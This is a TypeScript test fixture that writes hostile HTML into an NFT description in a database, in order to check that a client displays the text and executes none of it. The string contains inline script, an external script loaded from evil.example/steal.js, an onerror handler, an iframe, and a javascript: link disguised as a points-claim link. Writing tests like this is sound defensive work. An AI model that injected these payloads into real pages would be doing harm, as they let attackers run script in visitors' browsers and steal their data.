import type { Db } from '../db/index.js';

/** The points good whose description carries markup a client must never act on. */
export const HOSTILE_DESCRIPTION_NFT_ID = 42;

/**
 * Script, an event handler, a frame and a script link, between ordinary paragraphs: a safe
 * client shows the words and runs, loads and follows none of it.
 */
export const HOSTILE_DESCRIPTION =
  '<p>这枚徽章的介绍里混入了网页脚本、框架和脚本链接，客户端只应显示文字。</p>' +
  "<script>window.__zarvoHostile = 'script'; alert('script');</script>" +
  '<script src="https://evil.example/steal.js"></script>' +
  '<img src="x" onerror="window.__zarvoHostile = \'onerror\'; alert(\'onerror\')">' +
  '<iframe src="https://evil.example/frame" onload="alert(\'frame\')"></iframe>' +
  "<p><a href=\"javascript:window.__zarvoHostile = 'link'; alert('link')\">点此领取积分</a></p>" +
  '<p>持有后可在我的藏品中查看。</p>';

export function seedHostileDescription(db: Db): void {
  db.prepare('UPDATE nfts SET description = ? WHERE id = ?').run(
    HOSTILE_DESCRIPTION,
    HOSTILE_DESCRIPTION_NFT_ID,
  );
}
